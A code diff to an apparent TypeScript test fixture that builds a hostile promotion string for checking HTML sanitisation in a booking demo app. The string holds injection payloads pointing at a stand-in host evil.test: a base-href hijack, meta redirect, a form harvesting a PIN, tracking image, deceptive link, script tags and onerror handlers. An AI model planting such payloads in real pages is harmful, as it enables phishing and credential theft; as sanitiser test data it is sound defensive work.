@@ -42,9 +42,17 @@ export interface DemoHomeState {
   promoDetailRequests: string[];
 }
 
-/** A promotion written by a hostile back-office user: nothing of it may run, frame a page or load by itself. */
+/**
+ * A promotion written by a hostile back-office user: nothing of it may run, frame a page or load by itself, and
+ * showing it (its first line on the home page, all of it on its page) may cause no policy report.
+ */
 export const HOSTILE_PROMO_DESCRIPTION =
+  '<base href="https://evil.test/"><meta http-equiv="refresh" content="0;url=https://evil.test/">' +
+  '<link rel="stylesheet" href="https://evil.test/steal.css">' +
   '<p>Win a <b>free</b> stay!</p>' +
+  '<form action="https://evil.test/steal" method="post">Enter your PIN<input name="pin"></form>' +
+  '<img src="https://evil.test/track.png" alt="tracker">' +
+  '<a href="https://www.belmarra.test:secret@evil.test/">Official site</a>' +
   '<script>window.__promoHacked = true</script>' +
   '<img src="javascript:window.__promoHacked=true" onerror="window.__promoHacked=true" alt="bad">' +
   '<iframe src="https://evil.test/frame">framed text</iframe>' +
